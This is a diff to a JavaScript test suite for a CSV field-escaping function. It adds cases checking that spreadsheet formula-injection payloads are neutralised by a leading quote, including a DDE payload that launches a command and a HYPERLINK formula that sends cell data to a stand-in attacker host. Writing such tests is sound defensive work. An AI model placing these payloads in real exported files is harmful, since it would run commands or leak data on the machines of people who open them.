@@ -7,10 +7,25 @@ describe('_escapeCSVField', () => {
     ['a,b', '"a,b"'],
     ['say "hi"', '"say ""hi"""'],
     ['two\nlines', '"two\nlines"'],
-    ['carriage\rreturn', 'carriage\rreturn'],
+    // A lone carriage return ends a row for standard CSV readers.
+    ['carriage\rreturn', '"carriage\rreturn"'],
     ['"', '""""'],
     [' spaced ', ' spaced '],
     ['Гость;ü', 'Гость;ü'],
+    // What a spreadsheet would run: kept as text behind a single quote.
+    ['aainj=cmd|"/c calc"!A1', '"aainj=cmd|""/c calc""!A1"'],
+    ['=cmd|"/c calc"!A1', '"\'=cmd|""/c calc""!A1"'],
+    ['+1+2', '"\'+1+2"'],
+    ['-5', '"\'-5"'],
+    ['@SUM(A1)', '"\'@SUM(A1)"'],
+    ['\tlead', '"\'\tlead"'],
+    ['\rlead', '"\'\rlead"'],
+    [
+      '=HYPERLINK("http://evil.example/?d="&B2,"Open")',
+      '"\'=HYPERLINK(""http://evil.example/?d=""&B2,""Open"")"',
+    ],
+    ['a=b', 'a=b'],
+    ["'quoted", "'quoted"],
   ])('%j is written as %j', (field, written) => {
     expect(_escapeCSVField(field)).toBe(written);
   });
